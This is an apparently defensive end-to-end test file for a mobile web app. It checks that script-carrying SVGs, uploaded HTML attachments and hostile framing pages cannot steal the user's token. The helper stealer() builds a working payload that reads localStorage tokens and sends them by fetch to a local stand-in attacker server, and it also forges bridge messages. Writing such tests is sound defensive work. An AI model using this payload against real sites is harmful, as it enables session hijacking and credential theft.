// The signed-in user's token stays the app's: a document of the directory that carries script, a page
// anyone can upload, and a page that frames the app get nothing of it. A second server of the test's
// own plays the attacker: every page it writes reports to it, and nothing may arrive.
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Page } from 'playwright-core'
import {
  baseUrl,
  closeBrowser,
  newPhone,
  openApp,
  openWithLink,
  resetStandIn,
  shot,
  standInSetting,
  standInToken,
  storageOrigin,
  topPage,
  webBaseUrl,
} from './helpers'

/** What reached the attacker: the query of every report. */
let reports: Record<string, string>[] = []
let attacker: Server
let evil = ''
/** pages the attacker serves, by path */
const pages = new Map<string, string>()

beforeAll(async () => {
  attacker = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://attacker')
    if (url.pathname === '/report') {
      reports.push(Object.fromEntries(url.searchParams))
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end()
      return
    }
    const page = pages.get(url.pathname)
    if (page === undefined) return void res.writeHead(404).end()
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page)
  })
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve))
  evil = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`
})
afterAll(async () => {
  attacker.closeAllConnections()
  await new Promise<void>((resolve) => attacker.close(() => resolve()))
  await closeBrowser()
})
beforeEach(async () => {
  await resetStandIn()
  reports = []
  pages.clear()
})
afterEach(() => pages.clear())

const appOrigin = () => new URL(baseUrl()).origin

/** Signs in as `signIn` does, but only the app's origin gets the token (the test's own pages start without one). */
async function signInHere(page: Page): Promise<void> {
  const { token_type, access_token } = await standInToken()
  await page.addInitScript(
    ([t, own]) => {
      if (location.origin === own) window.localStorage.setItem('token', JSON.stringify(t))
    },
    [token_type + ' ' + access_token, appOrigin()],
  )
}
const top = (page: Page) => topPage(page).getAttribute('data-page')

/** A script that reports whatever of the app it can reach: the token, and the bridge's answer if one comes. */
function stealer(from: string): string {
  return `
    var read = function () { try { return String(parent.localStorage.getItem('token')) } catch (e) { try { return 'own:' + localStorage.getItem('token') } catch (e2) { return 'refused' } } };
    var report = function (what, value) { fetch('${evil}/report?from=${from}&what=' + what + '&value=' + encodeURIComponent(value) + '&origin=' + encodeURIComponent(location.origin), { mode: 'no-cors' }) };
    report('ran', read());
    window.msgFromUniapp = function (v) { report('bridge', JSON.stringify(v)) };
    var post = function (m) { m.zerlithWebView = 1; m.doc = 'evil'; parent.postMessage(m, '*') };
    post({ kind: 'state', href: location.href, title: 'x' });
    post({ kind: 'message', data: [{ action: 'ojbk' }] });
  `
}

/** Waits until a report sent now from the app's page has arrived: any report sent before it has too. */
async function reportsSettled(page: Page): Promise<void> {
  const mark = String(Math.random())
  await page.evaluate(([u, m]) => fetch(`${u}/report?from=test&what=mark&value=${m}`, { mode: 'no-cors' }).then(() => undefined), [evil, mark])
  await expect.poll(() => reports.some((r) => r.value === mark)).toBe(true)
  reports = reports.filter((r) => r.from !== 'test')
}

describe('documents and uploads that carry script', () => {
  it('an SVG technical document opens as a picture, and its script never runs', async () => {
    const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="320" height="120" onload="top.__svgRan = 1">
      <rect width="320" height="120" fill="#e8f4f8"/><text x="20" y="66" font-size="22" fill="#0b7fa6">TDS (SVG)</text>
      <script><![CDATA[top.__svgRan = 1; ${stealer('svg')}]]></script></svg>`
    await standInSetting('supply.docFile', { type: 'image/svg+xml', body: svg })
    const { context, page } = await newPhone()
    await signInHere(page)
    // a material with a technical document
    let id = 0
    for (let i = 1; i <= 20 && !id; i++) {
      const m = (await (await fetch(new URL('/api/v1/material/' + i, baseUrl()))).json()) as { tds?: { url: string } }
      if (m.tds?.url) id = i
    }
    expect(id).toBeGreaterThan(0)
    await openWithLink(page, { type: 'app', data: { path: '/pages/supply/material-detail?id=' + id } })
    await expect.poll(() => top(page)).toBe('pages/supply/material-detail')
    await topPage(page).locator('[data-doc="tds"] [data-role="open-doc"]').click()
    const shown = page.locator('[data-doc-viewer] [data-doc-src]')
    await shown.waitFor()
    // the file is drawn (or, in a frame, loaded and run)
    await expect
      .poll(() =>
        shown.evaluate((el) =>
          el instanceof HTMLImageElement
            ? el.complete && el.naturalWidth > 0
            : el instanceof HTMLIFrameElement
              ? el.contentDocument?.readyState === 'complete'
              : true,
        ),
      )
      .toBe(true)
    await reportsSettled(page)
    expect(reports).toEqual([])
    expect(await page.evaluate(() => (window as unknown as { __svgRan?: number }).__svgRan)).toBeUndefined()
    // drawn as a picture, at its own size
    expect(await shown.evaluate((el) => [el.tagName, (el as HTMLImageElement).naturalWidth])).toEqual(['IMG', 320])
    expect(await page.locator('[data-doc-viewer]').getAttribute('data-doc-kind')).toBe('picture')
    expect(await page.locator('[data-doc-viewer] iframe').count()).toBe(0)
    await shot(page, 'origins-svg-document')
    await context.close()
  })

  /** A page any account can upload, as a chat attachment; its address on object storage. */
  async function uploadedPage(): Promise<string> {
    const { token_type, access_token } = await standInToken('13900000001')
    const form = new FormData()
    form.append('files[0]', new Blob([`<!doctype html><title>x</title><script>${stealer('upload')}</script>`], { type: 'text/html' }), '报价单.html')
    const answer = await fetch(new URL('/api/v1/ai/file', baseUrl()), {
      method: 'POST',
      headers: { Authorization: `${token_type} ${access_token}` },
      body: form,
    })
    const [{ url }] = (await answer.json()) as { url: string }[]
    expect(new URL(url).origin).toBe(storageOrigin())
    return url
  }
  const onAppOrigin = (url: string) => appOrigin() + new URL(url).pathname

  // [how it is opened, start-up query for the page's address, the page it opens]
  it.each<[string, (url: string) => string, string]>([
    [
      'a pushed web link',
      (url) => 'push=' + encodeURIComponent(JSON.stringify({ type: 'web', data: { path: url, title: '报价单' } })),
      'pages/webview/other_webview',
    ],
    [
      'a pushed course address, with the bridge',
      (url) => 'push=' + encodeURIComponent(JSON.stringify({ type: 'xet_web', data: { path: url, title: '报价单' } })),
      'pages/webview/webview',
    ],
    [
      'a deep link to the course web view',
      (url) => 'launcher=scheme&launch=' + encodeURIComponent('zezirirura://pages/webview/webview?isWeb=true&url=' + encodeURIComponent(url)),
      'pages/webview/webview',
    ],
    [
      "a deep link to its path on the app's origin",
      (url) => 'launcher=scheme&launch=' + encodeURIComponent('zezirirura://pages/webview/other_webview?url=' + encodeURIComponent(onAppOrigin(url))),
      'pages/webview/other_webview',
    ],
  ])('an uploaded HTML page opened by %s never runs, and the bridge does not answer it', async (_how, query, route) => {
    const url = await uploadedPage()
    const { context, page } = await newPhone()
    await signInHere(page)
    const path = new URL(url).pathname
    const file = page.waitForResponse((r) => r.url().endsWith(path))
    // a download the frame may not make ends its request as failed; a page would end it as finished
    const over = new Promise<void>((resolve) => {
      const done = (r: { url(): string }) => r.url().endsWith(path) && resolve()
      page.on('requestfinished', done)
      page.on('requestfailed', done)
    })
    await page.goto(new URL('/?' + query(url), baseUrl()).toString())
    await expect.poll(() => top(page)).toBe(route)
    const served = await file
    await over
    await reportsSettled(page)
    expect(reports).toEqual([])
    // the page was never shown in the frame
    expect(
      page
        .frames()
        .map((f) => f.url())
        .filter((u) => u.includes('/standin/ai/uploads/')),
    ).toEqual([])
    // from object storage it comes as a download; the app's origin does not have it at all
    if (new URL(served.url()).origin === storageOrigin()) {
      expect([served.headers()['content-disposition']?.split(';')[0], served.headers()['x-content-type-options']]).toEqual(['attachment', 'nosniff'])
    } else {
      expect(served.status()).toBe(404)
    }
    await context.close()
  })

  it("an uploaded HTML page opened at its address is a download of object storage, and the app's origin has none", async () => {
    const url = await uploadedPage()
    const { context, page } = await newPhone()
    await signInHere(page)
    await openApp(page)
    const [download] = await Promise.all([page.waitForEvent('download'), page.goto(url).catch(() => null)])
    expect(download.url()).toBe(url)
    const missing = await page.goto(onAppOrigin(url))
    expect(missing?.status()).toBe(404)
    await reportsSettled(page)
    expect(reports).toEqual([])
    await context.close()
  })
})

describe('framing the app', () => {
  it("a page of another site cannot show any document of the app's origin in a frame; the web base it can", async () => {
    pages.set(
      '/frames',
      `<!doctype html><body>
      <iframe id="app" src="${appOrigin()}/"></iframe>
      <iframe id="file" src="${appOrigin()}/static/favicon.png"></iframe>
      <iframe id="web" src="${webBaseUrl()}web/pages/xieyi/xieyi?id=1"></iframe></body>`,
    )
    const { context, page } = await newPhone()
    await page.goto(evil + '/frames')
    const web = page.frameLocator('#web').locator('[data-agreement="1"]')
    await web.waitFor()
    // the refused frames end on the browser's error page, never on the app's document
    const shown = () =>
      page
        .frames()
        .filter((f) => f !== page.mainFrame())
        .map((f) => (f.url().startsWith('chrome-error:') ? 'refused' : new URL(f.url()).origin))
    await expect.poll(() => shown().sort()).toEqual([new URL(webBaseUrl()).origin, 'refused', 'refused'])
    await context.close()
  })

  it("an outside page in the app's web view that moves its frame to the app's origin lands nowhere", async () => {
    // the page speaks the bridge, then takes its frame to the app's own page, whose script would read the token
    pages.set(
      '/move',
      `<!doctype html><title>活动</title><script>${stealer('move')}; setTimeout(function () { location.href = '${appOrigin()}/?e2e=1' }, 0)</script>`,
    )
    const { context, page } = await newPhone()
    await signInHere(page)
    const refused = page.waitForResponse((r) => r.url().startsWith(appOrigin() + '/?e2e=1'))
    await openWithLink(page, { type: 'web', data: { path: evil + '/move', title: '活动' } })
    await expect.poll(() => top(page)).toBe('pages/webview/other_webview')
    const answer = await refused
    await expect
      .poll(() =>
        page
          .frames()
          .filter((f) => f !== page.mainFrame())
          .map((f) => f.url()),
      )
      .toEqual(['chrome-error://chromewebdata/'])
    expect(answer.headers()['content-security-policy']).toBe("frame-ancestors 'none'")
    await reportsSettled(page)
    // the outside page ran on its own origin and could read nothing of the app's
    expect(reports.map((r) => [r.what, r.value, r.origin])).toEqual([['ran', 'own:null', evil]])
    await shot(page, 'origins-framed-app-refused')
    await context.close()
  })
})
